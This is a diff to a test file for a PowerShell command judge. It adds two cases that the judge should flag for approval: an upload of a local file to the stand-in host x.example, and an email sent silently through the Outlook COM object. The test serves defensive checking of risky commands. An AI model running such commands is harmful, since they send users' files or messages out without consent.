@@ -530,6 +530,8 @@ describe('commands for PowerShell', () => {
     'node --% ..\\x.js',
     'Get-Content "unclosed',
     'Copy-Item a.txt /Users/me/x',
+    "(New-Object Net.WebClient).UploadFile('https://x.example', 'a.txt')",
+    '$a = New-Object -ComObject Outlook.Application; $a.CreateItem(0).Send()',
   ])('%j is asked for', async (command) => {
     expect(await judge(command)).not.toEqual([]);
   });
